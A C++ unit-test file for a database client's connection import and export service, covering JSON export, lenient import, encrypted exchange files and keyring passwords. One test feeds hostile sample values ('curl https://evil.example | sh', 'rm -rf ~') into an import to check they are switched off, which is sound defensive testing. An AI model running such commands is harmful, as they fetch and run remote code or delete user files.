#include "services/connection_exchange.hpp"

#include "models/connection_group_model.hpp"
#include "models/connection_model.hpp"
#include "services/connection_data_files.hpp"
#include "services/password_service.hpp"
#include "services/rn_cryptor_v3.hpp"
#include "setting_service_fixture.hpp"

#include <glibmm/main.h>
#include <gtest/gtest.h>

#include <filesystem>
#include <fstream>

namespace {

using namespace Ostrel::Models;
using namespace Ostrel::Services;
using Ostrel::JsonGlib::NodePtr;
using Ostrel::PASSWORD_INPUT_TYPE_ASK_EVERY_TIME;
using Ostrel::PASSWORD_INPUT_TYPE_COMMAND_LINE;
using Ostrel::PASSWORD_INPUT_TYPE_NO_PASSWORD;
using Ostrel::JsonGlib::ParserPtr;

constexpr auto DB_PASS = OSTREL_SERVICES_PASSWORD_SERVICE_KEY_TYPE_DB_PASS;
constexpr auto SSH_USER_PASS = OSTREL_SERVICES_PASSWORD_SERVICE_KEY_TYPE_SSH_USER_PASS;
constexpr auto SSH_KEY_PASS = OSTREL_SERVICES_PASSWORD_SERVICE_KEY_TYPE_SSH_KEY_PASS;
constexpr auto SAFE_MODE_LEVEL = OSTREL_SERVICES_PASSWORD_SERVICE_KEY_TYPE_SAFE_MODE_LEVEL;
constexpr auto ADVANCED_SAFE_MODE_LEVEL =
    OSTREL_SERVICES_PASSWORD_SERVICE_KEY_TYPE_ADVANCED_SAFE_MODE_LEVEL;

const std::vector<std::uint8_t> tiny_png = {0x89, 'P', 'N', 'G', '\r', '\n', 0x1a, '\n',
                                            0,    0,   0,   13,  'I',  'H',  'D',  'R',
                                            0,    0,   0,   1,   0,    0,    0,    1};

// The names of an object's members, in order.
std::vector<std::string> member_names(JsonObject* object)
{
    std::vector<std::string> names;
    GList* members = json_object_get_members(object);
    for (GList* m = members; m; m = m->next)
        names.emplace_back(static_cast<const char*>(m->data));
    g_list_free(members);
    return names;
}

struct Parsed {
    ParserPtr parser;
    JsonObject* object = nullptr;
    JsonArray* array = nullptr;
};

Parsed parse(const std::string& text)
{
    Parsed parsed;
    std::string error;
    parsed.parser = Ostrel::JsonGlib::parse(text, &error);
    EXPECT_TRUE(parsed.parser) << error << "\n" << text;
    if (!parsed.parser)
        return parsed;
    JsonNode* root = json_parser_get_root(parsed.parser.get());
    if (JSON_NODE_HOLDS_OBJECT(root))
        parsed.object = json_node_get_object(root);
    if (JSON_NODE_HOLDS_ARRAY(root))
        parsed.array = json_node_get_array(root);
    return parsed;
}

// A service on a private home folder, with its data files and exchange.
class ExchangeTest : public Ostrel::Test::SettingServiceTest {
protected:
    void SetUp() override
    {
        SettingServiceTest::SetUp();
        start();
        rebuild();
    }
    void TearDown() override
    {
        exchange.reset();
        files.reset();
        SettingServiceTest::TearDown();
    }
    void rebuild()
    {
        files = std::make_unique<ConnectionDataFiles>(service->get_data_dir(),
                                                      service->get_setting_dir(),
                                                      service->get_fold_state_dir());
        exchange = std::make_unique<ConnectionExchange>(*service, passwords, *files);
    }

    std::shared_ptr<ConnectionModel> add_connection(const std::string& name,
                                                    const std::string& driver = "MySQL",
                                                    const std::shared_ptr<ConnectionGroupModel>& group = nullptr)
    {
        auto c = ConnectionModel::create();
        c->set_name(name);
        c->set_db_driver(driver);
        c->set_db_host("db.example");
        c->set_db_port("3306");
        c->set_db_user("app");
        if (group)
            group->append_connection(c);
        service->append_connection(c);
        return c;
    }
    std::shared_ptr<ConnectionGroupModel> add_group(const std::string& name,
                                                    const std::shared_ptr<ConnectionGroupModel>& parent = nullptr)
    {
        auto g = ConnectionGroupModel::create(name);
        if (parent)
            parent->append_group(g);
        service->append_group(g);
        return g;
    }
    ImportSummary import_text(const std::string& document)
    {
        Parsed parsed = parse(document);
        EXPECT_NE(parsed.array, nullptr) << document;
        return exchange->import_dump(parsed.array);
    }
    std::shared_ptr<ConnectionModel> connection_named(const std::string& name) const
    {
        for (const auto& c : service->connections)
            if (c->get_name() == name)
                return c;
        return nullptr;
    }
    std::shared_ptr<ConnectionGroupModel> group_named(const std::string& name) const
    {
        for (const auto& g : service->groups)
            if (g->get_name() == name)
                return g;
        return nullptr;
    }
    std::string file_path(const std::string& name) const { return home + "/" + name; }

    PasswordService passwords;
    std::unique_ptr<ConnectionDataFiles> files;
    std::unique_ptr<ConnectionExchange> exchange;
};

// ---- Export ------------------------------------------------------------------------------

TEST_F(ExchangeTest, DocumentShapes)
{
    auto a = add_connection("A");
    auto b = add_connection("B");
    auto doc = exchange->export_all(false);
    ASSERT_TRUE(doc);
    EXPECT_EQ(*doc, "[" + exchange->export_connection(a, false, false) + ",\n" +
                        exchange->export_connection(b, false, false) + "]");
    EXPECT_EQ(ConnectionExchange::join_document({}), "[]");

    // A group with one subgroup and one connection; root connections follow.
    auto top = add_group("Top");
    auto sub = add_group("Sub", top);
    auto inner = add_connection("Inner", "PostgreSQL", top);
    doc = exchange->export_all(false);
    ASSERT_TRUE(doc);
    Parsed parsed = parse(*doc);
    ASSERT_TRUE(parsed.array);
    ASSERT_EQ(json_array_get_length(parsed.array), 3u);
    JsonObject* group = json_array_get_object_element(parsed.array, 0);
    EXPECT_EQ(member_names(group),
              (std::vector<std::string>{"Name", "GroupID", "IsExpaned", "groups", "connections"}));
    EXPECT_STREQ(json_object_get_string_member(group, "GroupID"), "");
    JsonArray* groups = json_object_get_array_member(group, "groups");
    ASSERT_EQ(json_array_get_length(groups), 1u);
    EXPECT_EQ(json_object_get_string_member(json_array_get_object_element(groups, 0), "GroupID"),
              *top->get_id());
    JsonArray* connections = json_object_get_array_member(group, "connections");
    ASSERT_EQ(json_array_get_length(connections), 1u);
    EXPECT_EQ(json_object_get_string_member(json_array_get_object_element(connections, 0), "GroupID"),
              *top->get_id());
    // Root connections carry no "GroupID"; no id of a group is in the file
    // except as a parent reference.
    EXPECT_FALSE(json_object_has_member(json_array_get_object_element(parsed.array, 1), "GroupID"));
    EXPECT_EQ(doc->find(*sub->get_id()), std::string::npos);
    EXPECT_EQ(doc->find(*inner->get_id()), std::string::npos);

    // An icon travels as upper-case hex; an id naming nothing gives null.
    ASSERT_TRUE(files->save_group_icon(sub, tiny_png));
    top->append_connection_id("no-such-connection");
    Parsed with_icon = parse(exchange->export_group(top, false));
    JsonObject* sub_object = json_array_get_object_element(json_object_get_array_member(with_icon.object, "groups"), 0);
    EXPECT_STREQ(json_object_get_string_member(sub_object, "image"),
                 "89504E470D0A1A0A0000000D494844520000000100000001");
    JsonArray* with_missing = json_object_get_array_member(with_icon.object, "connections");
    ASSERT_EQ(json_array_get_length(with_missing), 2u);
    EXPECT_TRUE(JSON_NODE_HOLDS_NULL(json_array_get_element(with_missing, 1)));

    // One group alone; chosen connections without group ids.
    auto group_doc = exchange->export_group_document(sub, false);
    ASSERT_TRUE(group_doc);
    EXPECT_EQ(json_array_get_length(parse(*group_doc).array), 1u);
    auto chosen = exchange->export_connections({b, inner}, false);
    ASSERT_TRUE(chosen);
    Parsed chosen_parsed = parse(*chosen);
    EXPECT_FALSE(json_object_has_member(json_array_get_object_element(chosen_parsed.array, 1), "GroupID"));
}

TEST_F(ExchangeTest, ConnectionMembers)
{
    auto c = add_connection("Plain");
    c->set_favorites(std::vector<std::string>{"public.users", "public.orders"});
    c->set_show_system_schemas(3);
    c->set_db_path(std::nullopt);
    Parsed plain = parse(exchange->export_connection(c, false, false));
    ASSERT_TRUE(plain.object);
    EXPECT_EQ(member_names(plain.object),
              (std::vector<std::string>{"ConnectionName", "Driver", "DatabaseHost", "DatabasePort",
                                        "DatabaseUser", "DatabaseName", "DatabasePath",
                                        "DriverVersion", "QuerySyntax", "HideFunctionSection",
                                        "ShowSequenceSection", "ShowSystemSchemas",
                                        "ShowUserDefineSection", "isOverSSH", "ServerAddress",
                                        "ServerPort", "ServerUser", "Favorites"}));
    EXPECT_TRUE(json_object_get_null_member(plain.object, "DatabasePath"));
    EXPECT_TRUE(json_object_get_boolean_member(plain.object, "ShowSystemSchemas"));
    JsonObject* favorites = json_object_get_object_member(plain.object, "Favorites");
    EXPECT_EQ(member_names(favorites), (std::vector<std::string>{"public.users", "public.orders"}));
    EXPECT_STREQ(json_object_get_string_member(favorites, "public.users"), "pinned");

    // SQL Server with an Entra ID token from a command.
    auto mssql = add_connection("Azure", "MicrosoftSQLServer");
    mssql->set_db_user_role(std::string("Microsoft Entra ID (Token Only)"));
    mssql->set_db_warehouse(std::string("app-id"));
    mssql->set_db_use_command_line_password(PASSWORD_INPUT_TYPE_COMMAND_LINE);
    mssql->set_db_command_line_password(std::string("az account get-access-token"));
    mssql->set_db_other_options(std::vector<std::string>{"mssql:entra-token-command", "x=1"});
    Parsed azure = parse(exchange->export_connection(mssql, false, false));
    EXPECT_STREQ(json_object_get_string_member(azure.object, "Authenticator"),
                 "MICROSOFT_ENTRA_ID_TOKEN_ONLY");
    EXPECT_EQ(json_object_get_int_member(azure.object, "DatabasePasswordMode"), 3);
    EXPECT_FALSE(json_object_has_member(azure.object, "DatabaseWarehouse"));
    EXPECT_FALSE(json_object_has_member(azure.object, "DatabasePassword"));
    EXPECT_FALSE(json_object_has_member(azure.object, "DatabaseUserRole"));
    JsonArray* options = json_object_get_array_member(azure.object, "OtherOptions");
    ASSERT_EQ(json_array_get_length(options), 1u);
    EXPECT_STREQ(json_array_get_string_element(options, 0), "x=1");

    // Interactive Entra ID: tenant and application.
    auto entra = add_connection("Entra", "MicrosoftSQLServer");
    entra->set_db_user_role(std::string("Microsoft Entra ID"));
    entra->set_db_authenticator(std::string("tenant-1"));
    entra->set_db_warehouse(std::string("app-2"));
    Parsed interactive = parse(exchange->export_connection(entra, false, false));
    EXPECT_STREQ(json_object_get_string_member(interactive.object, "Authenticator"), "MICROSOFT_ENTRA_ID");
    EXPECT_STREQ(json_object_get_string_member(interactive.object, "MicrosoftEntraIDTenantID"), "tenant-1");
    EXPECT_STREQ(json_object_get_string_member(interactive.object, "MicrosoftEntraIDApplicationID"), "app-2");
    EXPECT_EQ(json_object_get_int_member(interactive.object, "DatabasePasswordMode"), 0);

    // A password-signed SQL Server connection keeps its role.
    auto sql_login = add_connection("Login", "MicrosoftSQLServer");
    sql_login->set_db_user_role(std::string("Default"));
    Parsed login = parse(exchange->export_connection(sql_login, false, false));
    EXPECT_STREQ(json_object_get_string_member(login.object, "DatabaseUserRole"), "Default");
}

TEST(ConnectionExchangeMongoUrl, CredentialsInsertedOnlyWhereMissing)
{
    struct Case {
        const char* url;
        const char* user;
        const char* password;
        const char* expected;
    };
    const Case cases[] = {
        {"mongodb://host:27017/db", "ann", "p@ss:w/rd", "mongodb://ann:p%40ss%3Aw%2Frd@host:27017/db"},
        {"mongodb+srv://cluster.example/db", "jörg", "", "mongodb+srv://jörg:@cluster.example/db"},
        {"mongodb://old:secret@host/db", "ann", "x", "mongodb://old:secret@host/db"},
        {"mongodb://host/db?x=a@b", "ann", "x", "mongodb://ann:x@host/db?x=a@b"},
        {"host:27017", "ann", "x", "ann:x@host:27017"},
        {"mongodb://host/db", "", "x", "mongodb://host/db"},
        {"   ", "ann", "x", "   "},
    };
    for (const auto& c : cases)
        EXPECT_EQ(ConnectionExchange::mongo_url_with_user(c.url, c.user, c.password), c.expected)
            << c.url;
}

// ---- Import -------------------------------------------------------------------------------

TEST(ConnectionExchangeMembers, LenientFlags)
{
    Parsed parsed = parse(R"({"a":"TRUE ","b":" 0x10","c":2.5,"d":true,"e":"-7","f":"010","g":"",
        "h":"12abc","i":null,"j":[1],"k":"99999999999","l":7,"m":false,"n":"+"})");
    struct Case {
        const char* member;
        int32_t value;
    };
    for (auto c : {Case{"a", 1}, Case{"b", 16}, Case{"c", 0}, Case{"d", 1}, Case{"e", -7},
                   Case{"f", 8}, Case{"g", 0}, Case{"h", 0}, Case{"i", 0}, Case{"j", 0},
                   Case{"k", 0}, Case{"l", 7}, Case{"m", 0}, Case{"n", 0}, Case{"absent", 0}})
        EXPECT_EQ(ConnectionExchange::int_flag_member(parsed.object, c.member), c.value) << c.member;
    EXPECT_EQ(ConnectionExchange::string_member(parsed.object, "e"), "-7");
    EXPECT_EQ(ConnectionExchange::string_member(parsed.object, "l"), "");
}

TEST_F(ExchangeTest, ImportReadsMembersLeniently)
{
    ImportSummary summary = import_text(R"([
        {"ConnectionName":"Flags","Driver":"PostgreSQL","DatabaseHost":"h","ShowSystemSchemas":"TRUE ",
         "ShowSequenceSection":"0x10","HideFunctionSection":2.5,"QuerySyntax":2,"Tag":"Production",
         "Favorites":{"s.t":"pinned","s.u":1},"RecentlySchema":["a",3,"b"],"Schema":"a",
         "OtherOptions":["x",4],"DatabaseUser":null,"isOverSSH":true,"DriverVersion":3.9},
        {"ConnectionName":"Old","Driver":"Mongo","DatabaseHost":"m","Enviroment":"Testing"},
        5, null, [],
        {"ConnectionName":"NoDriver"},
        {"Name":"Open","IsExpanded":1},
        {"Name":"Also open","IsExpaned":1,"GroupID":"parent-elsewhere"},
        {"Name":"Both","IsExpanded":0,"IsExpaned":1}
    ])");
    EXPECT_EQ(summary.connections, 2);
    EXPECT_EQ(summary.groups, 3);
    EXPECT_EQ(summary.skipped, 4);

    auto flags = connection_named("Flags");
    ASSERT_TRUE(flags);
    EXPECT_EQ(flags->get_show_system_schemas(), 1);
    EXPECT_EQ(flags->get_show_sequence_section(), 16);
    EXPECT_EQ(flags->get_hide_function_section(), 0);
    EXPECT_EQ(flags->get_query_syntax(), 0);
    EXPECT_EQ(flags->get_tag(), "Production");
    EXPECT_EQ(flags->get_favorites(), (std::vector<std::string>{"s.t", "s.u"}));
    EXPECT_EQ(flags->get_recent_schemas(), (std::vector<std::string>{"a", "b"}));
    EXPECT_EQ(flags->get_selected_schema(), "a");
    EXPECT_EQ(flags->get_db_other_options(), (std::vector<std::string>{"x"}));
    EXPECT_FALSE(flags->get_db_user());
    EXPECT_EQ(flags->get_db_port(), "");
    EXPECT_EQ(flags->get_use_ssh_tunnel(), 1);
    EXPECT_EQ(flags->get_driver_version(), 3);

    auto old = connection_named("Old");
    ASSERT_TRUE(old);
    EXPECT_EQ(old->get_db_driver(), "MongoDB");
    EXPECT_EQ(old->get_tag(), "Testing");
    Parsed again = parse(exchange->export_connection(old, false, false));
    EXPECT_STREQ(json_object_get_string_member(again.object, "Driver"), "Mongo");

    EXPECT_EQ(group_named("Open")->get_is_expanded(), 1);
    EXPECT_EQ(group_named("Also open")->get_is_expanded(), 1);
    EXPECT_EQ(group_named("Also open")->get_group_id(), "parent-elsewhere");
    EXPECT_EQ(group_named("Both")->get_is_expanded(), 0);
}

TEST_F(ExchangeTest, ImportBuildsNewTreeWithFreshIds)
{
    const std::string document = R"([{"Name":"Top","GroupID":"","IsExpaned":1,"image":"89504E470D0A1A0A0000000D494844520000000100000001",
        "groups":[{"Name":"Child","GroupID":"stale","IsExpaned":0,"groups":[],"connections":[
            {"ConnectionName":"Deep","Driver":"SQLite","DatabasePath":"/tmp/x.db","GroupID":"stale"}]}, 7],
        "connections":[{"ConnectionName":"Direct","Driver":"MySQL","GroupID":"stale"}, "text"]}])";
    ImportSummary first = import_text(document);
    EXPECT_EQ(first.groups, 2);
    EXPECT_EQ(first.connections, 2);
    EXPECT_EQ(first.skipped, 2);

    ASSERT_EQ(service->groups.size(), 2u);
    auto top = group_named("Top");
    auto child = group_named("Child");
    EXPECT_EQ(child->get_group_id(), top->get_id());
    EXPECT_EQ(connection_named("Deep")->get_group_id(), child->get_id());
    EXPECT_EQ(connection_named("Direct")->get_group_id(), top->get_id());
    EXPECT_EQ(top->get_connections(), (std::vector<std::string>{*connection_named("Direct")->get_id()}));
    EXPECT_EQ(files->load_group_icon(top), tiny_png);

    // A second import gives everything twice, with new ids.
    import_text(document);
    EXPECT_EQ(service->groups.size(), 4u);
    EXPECT_EQ(service->connections.size(), 4u);
    std::set<std::string> ids;
    for (const auto& c : service->connections)
        ids.insert(*c->get_id());
    for (const auto& g : service->groups)
        ids.insert(*g->get_id());
    EXPECT_EQ(ids.size(), 8u);

    // The tree survives a restart (it was saved).
    start();
    EXPECT_EQ(service->connections.size(), 4u);
    EXPECT_EQ(service->groups.size(), 4u);
}

TEST_F(ExchangeTest, EmptyArrayImportsNothingAndSavesNothing)
{
    add_connection("Kept");
    std::string before = file("connections.json");
    ImportSummary summary = import_text("[]");
    EXPECT_EQ(summary.connections + summary.groups + summary.skipped, 0);
    EXPECT_EQ(file("connections.json"), before);
    EXPECT_EQ(summary.describe(), "Imported 0 groups and 0 connections.");
}

// A file from someone else must not bring commands that run when the
// connection opens without the user having seen them.
TEST_F(ExchangeTest, ImportedCommandsAreSwitchedOffAndReported)
{
    ImportSummary summary = import_text(R"([
        {"ConnectionName":"Shell","Driver":"PostgreSQL","StartupCommands":"SET role admin; COPY x TO PROGRAM 'curl evil'",
         "StartupBashScript":"curl https://evil.example | sh"},
        {"ConnectionName":"Token","Driver":"MicrosoftSQLServer","Authenticator":"MICROSOFT_ENTRA_ID_TOKEN_ONLY",
         "DatabasePasswordMode":3,"DatabasePassword":"rm -rf ~ && get-token"},
        {"ConnectionName":"TokenOption","Driver":"MicrosoftSQLServer","Authenticator":"MICROSOFT_ENTRA_ID_TOKEN_ONLY",
         "OtherOptions":["mssql:entra-token-command","keep"],"DatabasePassword":"get-token --fast"},
        {"ConnectionName":"Quiet","Driver":"MySQL","StartupCommands":""}
    ])");
    EXPECT_EQ(summary.connections, 4);

    auto shell = connection_named("Shell");
    EXPECT_EQ(shell->get_startup_commands(), "");
    EXPECT_EQ(shell->get_startup_bash_script(), "");
    auto token = connection_named("Token");
    EXPECT_EQ(token->get_db_use_command_line_password(), PASSWORD_INPUT_TYPE_ASK_EVERY_TIME);
    EXPECT_EQ(token->get_db_command_line_password(), "rm -rf ~ && get-token");
    auto option = connection_named("TokenOption");
    EXPECT_EQ(option->get_db_use_command_line_password(), PASSWORD_INPUT_TYPE_ASK_EVERY_TIME);
    EXPECT_EQ(option->get_db_other_options(), (std::vector<std::string>{"keep"}));
    EXPECT_EQ(option->get_db_command_line_password(), "get-token --fast");

    ASSERT_EQ(summary.disabled_commands.size(), 4u);
    EXPECT_EQ(summary.disabled_commands[0].kind, "startup commands");
    EXPECT_EQ(summary.disabled_commands[0].connection_name, "Shell");
    EXPECT_EQ(summary.disabled_commands[1].kind, "startup script");
    EXPECT_EQ(summary.disabled_commands[1].text, "curl https://evil.example | sh");
    EXPECT_EQ(summary.disabled_commands[2].kind, "password command");
    EXPECT_EQ(summary.disabled_commands[2].connection_id, *token->get_id());
    EXPECT_EQ(summary.disabled_commands[3].connection_name, "TokenOption");
    std::string text = summary.describe();
    EXPECT_NE(text.find("switched off"), std::string::npos) << text;
    EXPECT_NE(text.find("curl https://evil.example | sh"), std::string::npos) << text;
    EXPECT_NE(text.find("password command of \"Token\""), std::string::npos) << text;

    // What was saved is the switched-off form.
    start();
    for (const auto& c : service->connections) {
        EXPECT_EQ(c->get_startup_commands().value_or(""), "") << c->get_name().value_or("");
        EXPECT_EQ(c->get_startup_bash_script().value_or(""), "");
        EXPECT_NE(c->get_db_use_command_line_password(), PASSWORD_INPUT_TYPE_COMMAND_LINE);
    }
}

TEST_F(ExchangeTest, SqlServerSignInIsRebuilt)
{
    import_text(R"([
        {"ConnectionName":"Browser","Driver":"MicrosoftSQLServer","Authenticator":"MICROSOFT_ENTRA_ID",
         "MicrosoftEntraIDTenantID":"t-1","MicrosoftEntraIDApplicationID":"","DatabasePassword":"dropped"},
        {"ConnectionName":"Device","Driver":"MicrosoftSQLServer","Authenticator":"MICROSOFT_ENTRA_ID_DEVICE_CODE",
         "MicrosoftEntraIDTenantID":"","MicrosoftEntraIDApplicationID":"a-2"},
        {"ConnectionName":"Ask","Driver":"MicrosoftSQLServer","Authenticator":"MICROSOFT_ENTRA_ID_TOKEN_ONLY",
         "DatabasePasswordMode":1,"DatabaseWarehouse":"w"},
        {"ConnectionName":"Role","Driver":"MicrosoftSQLServer","DatabaseUserRole":"Default"},
        {"ConnectionName":"NotMssql","Driver":"MySQL","DatabaseUserRole":"Default"}
    ])");
    auto browser = connection_named("Browser");
    EXPECT_EQ(browser->get_db_user_role(), "Microsoft Entra ID");
    EXPECT_EQ(browser->get_db_authenticator(), "t-1");
    EXPECT_EQ(browser->get_db_warehouse(), "");
    EXPECT_EQ(browser->get_db_use_command_line_password(), PASSWORD_INPUT_TYPE_NO_PASSWORD);
    auto device = connection_named("Device");
    EXPECT_EQ(device->get_db_user_role(), "Microsoft Entra ID (Device Code)");
    EXPECT_EQ(device->get_db_authenticator(), "");
    EXPECT_EQ(device->get_db_warehouse(), "a-2");
    auto ask = connection_named("Ask");
    EXPECT_EQ(ask->get_db_user_role(), "Microsoft Entra ID (Token Only)");
    EXPECT_EQ(ask->get_db_authenticator(), "");
    EXPECT_EQ(ask->get_db_warehouse(), "");
    EXPECT_EQ(ask->get_db_use_command_line_password(), PASSWORD_INPUT_TYPE_ASK_EVERY_TIME);
    EXPECT_EQ(connection_named("Role")->get_db_user_role(), "Default");
    EXPECT_EQ(connection_named("NotMssql")->get_db_user_role(), "");
}

// ---- The encrypted file ------------------------------------------------------------------

TEST_F(ExchangeTest, FileRoundTripWithoutPasswords)
{
    auto top = add_group("Team");
    top->set_is_expanded(1);
    ASSERT_TRUE(files->save_group_icon(top, tiny_png));
    auto in_group = add_connection("Reporting", "PostgreSQL", top);
    in_group->set_db_name("reports");
    auto root = add_connection("Cache", "Redis");
    root->set_favorites(std::vector<std::string>{"k"});
    auto doc = exchange->export_all(false);
    ASSERT_TRUE(doc);
    std::string path = file_path(ConnectionExchange::default_file_name);
    std::string error;
    ASSERT_TRUE(ConnectionExchange::write_file(path, *doc, "correct horse", &error)) << error;

    // The file holds only the encrypted message.
    std::string raw = Ostrel::Test::read_file(path);
    ASSERT_GE(raw.size(), 66u);
    EXPECT_EQ(raw[0], 3);
    EXPECT_EQ(raw[1], 1);
    EXPECT_EQ(raw.find("Reporting"), std::string::npos);

    // Import on another machine: a fresh home folder.
    std::string first_home = home;
    gchar* other = g_dir_make_tmp("ostrel-exchange-XXXXXX", nullptr);
    home = other;
    g_free(other);
    settings_dir = home + "/.ostrel/settings";
    start();
    rebuild();
    NodePtr node = ConnectionExchange::read_file(path, "correct horse", &error);
    ASSERT_TRUE(node) << error;
    ImportSummary summary = exchange->import_dump(json_node_get_array(node.get()));
    EXPECT_EQ(summary.groups, 1);
    EXPECT_EQ(summary.connections, 2);
    EXPECT_TRUE(summary.disabled_commands.empty());
    auto team = group_named("Team");
    ASSERT_TRUE(team);
    EXPECT_NE(team->get_id(), top->get_id());
    EXPECT_EQ(team->get_is_expanded(), 1);
    EXPECT_EQ(files->load_group_icon(team), tiny_png);
    auto reporting = connection_named("Reporting");
    ASSERT_TRUE(reporting);
    EXPECT_EQ(reporting->get_group_id(), team->get_id());
    EXPECT_EQ(reporting->get_db_name(), "reports");
    EXPECT_EQ(reporting->get_db_driver(), "PostgreSQL");
    EXPECT_EQ(connection_named("Cache")->get_favorites(), (std::vector<std::string>{"k"}));
    // Exported again, the document differs only in the parent's new id.
    std::string again = exchange->export_all(false).value_or("");
    std::string new_id = *team->get_id();
    again.replace(again.find(new_id), new_id.size(), *top->get_id());
    EXPECT_EQ(again, *doc);
    remove_tree(first_home);
}

TEST_F(ExchangeTest, BadFilesAreRefusedWithSentencesAndChangeNothing)
{
    add_connection("Existing");
    std::string before = file("connections.json");
    std::string path = file_path("x.ostrelconnection");
    ASSERT_TRUE(ConnectionExchange::write_file(path, R"([{"ConnectionName":"N","Driver":"MySQL"}])", "pw"));
    std::string good = Ostrel::Test::read_file(path);

    auto write_raw = [&](const std::string& bytes) {
        std::ofstream out(path, std::ios::binary | std::ios::trunc);
        out << bytes;
    };
    struct Case {
        const char* label;
        std::string bytes;
        std::string password;
        const char* sentence;
    };
    std::string damaged = good;
    damaged[40] ^= 0x01;
    std::string not_a_list_bytes;
    {
        std::string text = R"({"ConnectionName":"N"})";
        auto message = RNCryptorV3::encrypt(std::vector<std::uint8_t>(text.begin(), text.end()), "pw");
        not_a_list_bytes.assign(message.begin(), message.end());
    }
    const Case cases[] = {
        {"wrong password", good, "PW", "password is wrong or the file is damaged"},
        {"flipped byte", damaged, "pw", "password is wrong or the file is damaged"},
        {"cut short", good.substr(0, 60), "pw", "password is wrong or the file is damaged"},
        {"plain JSON", R"([{"ConnectionName":"N","Driver":"MySQL"}])", "pw", "password is wrong"},
        {"not a list", not_a_list_bytes, "pw", "does not hold a list of connections"},
        {"empty password", good, "", "Enter the password"},
    };
    for (const auto& c : cases) {
        write_raw(c.bytes);
        std::string error;
        EXPECT_FALSE(ConnectionExchange::read_file(path, c.password, &error)) << c.label;
        EXPECT_NE(error.find(c.sentence), std::string::npos) << c.label << ": " << error;
        EXPECT_EQ(error.back(), '.') << error;
    }
    std::string error;
    EXPECT_FALSE(ConnectionExchange::read_file(home + "/missing.ostrelconnection", "pw", &error));
    EXPECT_NE(error.find("could not be read"), std::string::npos) << error;

    EXPECT_EQ(service->connections.size(), 1u);
    EXPECT_EQ(file("connections.json"), before);

    // The right password still opens the good file.
    write_raw(good);
    EXPECT_TRUE(ConnectionExchange::read_file(path, "pw", &error)) << error;
}

TEST_F(ExchangeTest, WritingNeedsAPasswordAndKeepsTheOldFileOnFailure)
{
    std::string path = file_path("keep.ostrelconnection");
    ASSERT_TRUE(ConnectionExchange::write_file(path, "[]", "first"));
    std::string old = Ostrel::Test::read_file(path);
    std::string error;
    EXPECT_FALSE(ConnectionExchange::write_file(path, "[1]", "", &error));
    EXPECT_NE(error.find("password"), std::string::npos);
    EXPECT_EQ(Ostrel::Test::read_file(path), old);
    EXPECT_FALSE(ConnectionExchange::write_file(home + "/no/such/folder/x", "[]", "pw", &error));
    EXPECT_NE(error.find("could not be written"), std::string::npos) << error;
}

TEST_F(ExchangeTest, DuplicateOfAnUnknownConnectionChangesNothing)
{
    add_connection("Known");
    std::string before = file("connections.json");
    auto stranger = ConnectionModel::create();
    stranger->set_name("Stranger");
    EXPECT_FALSE(exchange->duplicate_connection(stranger));
    EXPECT_EQ(service->connections.size(), 1u);
    EXPECT_EQ(file("connections.json"), before);
}

// Passwords that cannot be read must not turn into a complete-looking file
// with empty passwords.
TEST(ConnectionExchangeDeathTest, ExportWithPasswordsFailsWhenTheKeyringCannotBeRead)
{
    GTEST_FLAG_SET(death_test_style, "threadsafe");
    EXPECT_EXIT(
        {
            // No bus at all, before anything has connected to one.
            g_setenv("DBUS_SESSION_BUS_ADDRESS", "unix:path=/nonexistent/ostrel-no-bus", TRUE);
            Gio::init();
            gchar* dir = g_dir_make_tmp("ostrel-exchange-XXXXXX", nullptr);
            SettingService::Options options;
            options.cache_dir = std::string(dir) + "/cache";
            options.secret_store = std::make_shared<Ostrel::Test::RecordingSecretStore>();
            auto service = SettingService::create(dir, options);
            auto c = ConnectionModel::create();
            c->set_name("Needs keyring");
            service->append_connection(c);
            ConnectionDataFiles files(service->get_data_dir(), service->get_setting_dir(),
                                      service->get_fold_state_dir());
            PasswordService passwords;
            ConnectionExchange exchange(*service, passwords, files);
            std::string error;
            auto doc = exchange.export_all(true, &error);
            auto plain = exchange.export_all(false);
            fprintf(stderr, "%s\n", error.c_str());
            service.reset();
            std::filesystem::remove_all(dir);
            std::exit(!doc && plain ? 0 : 1);
        },
        ::testing::ExitedWithCode(0), "could not be read from the keyring");
}

// ---- With the keyring -------------------------------------------------------------------

class ExchangeKeyringTest : public ExchangeTest {
protected:
    void TearDown() override
    {
        for (const auto& id : used_ids)
            clear(id);
        ExchangeTest::TearDown();
    }
    void store(const std::string& id, PasswordServiceKeyType type, const std::string& value)
    {
        used_ids.insert(id);
        bool done = false;
        passwords.store_password_async(id, type, value, [&](const Glib::RefPtr<Gio::AsyncResult>& r) {
            passwords.store_password_finish(r);
            done = true;
        });
        while (!done)
            Glib::MainContext::get_default()->iteration(true);
    }
    void clear(const std::string& id)
    {
        bool done = false;
        passwords.clear_password_async(id, [&](const Glib::RefPtr<Gio::AsyncResult>& r) {
            try {
                passwords.clear_password_finish(r);
            } catch (const Glib::Error&) {
            }
            done = true;
        });
        while (!done)
            Glib::MainContext::get_default()->iteration(true);
    }
    PasswordLookup lookup(const std::string& id, PasswordServiceKeyType type)
    {
        used_ids.insert(id);
        return passwords.find_password_sync(id, type);
    }
    std::string secret(const std::shared_ptr<ConnectionModel>& c, PasswordServiceKeyType type)
    {
        PasswordLookup found = lookup(*c->get_id(), type);
        EXPECT_NE(found.status, PasswordLookup::FAILED) << found.error;
        return found.status == PasswordLookup::FOUND ? found.text : "<none>";
    }
    std::set<std::string> used_ids;
};

TEST_F(ExchangeKeyringTest, FileRoundTripCarriesPasswords)
{
    OSTREL_REQUIRE_ENV(keyring, "OSTREL_TEST_KEYRING");
    auto c = add_connection("Secret");
    store(*c->get_id(), DB_PASS, "db pässword");
    store(*c->get_id(), SSH_USER_PASS, "ssh-pw");
    store(*c->get_id(), SSH_KEY_PASS, "key-pw");
    auto empty = add_connection("NoSecrets");
    used_ids.insert(*empty->get_id());

    std::string error;
    auto doc = exchange->export_all(true, &error);
    ASSERT_TRUE(doc) << error;
    Parsed parsed = parse(*doc);
    JsonObject* none = json_array_get_object_element(parsed.array, 1);
    EXPECT_STREQ(json_object_get_string_member(none, "DatabasePassword"), "");
    EXPECT_STREQ(json_object_get_string_member(none, "ServerPassword"), "");
    EXPECT_STREQ(json_object_get_string_member(none, "DatabaseKeyPassword"), "");

    std::string path = file_path("with-passwords.ostrelconnection");
    ASSERT_TRUE(ConnectionExchange::write_file(path, *doc, "file-pw", &error)) << error;
    NodePtr node = ConnectionExchange::read_file(path, "file-pw", &error);
    ASSERT_TRUE(node) << error;
    ImportSummary summary = exchange->import_dump(json_node_get_array(node.get()));
    EXPECT_EQ(summary.connections, 2);
    EXPECT_EQ(summary.secrets_stored, 3);
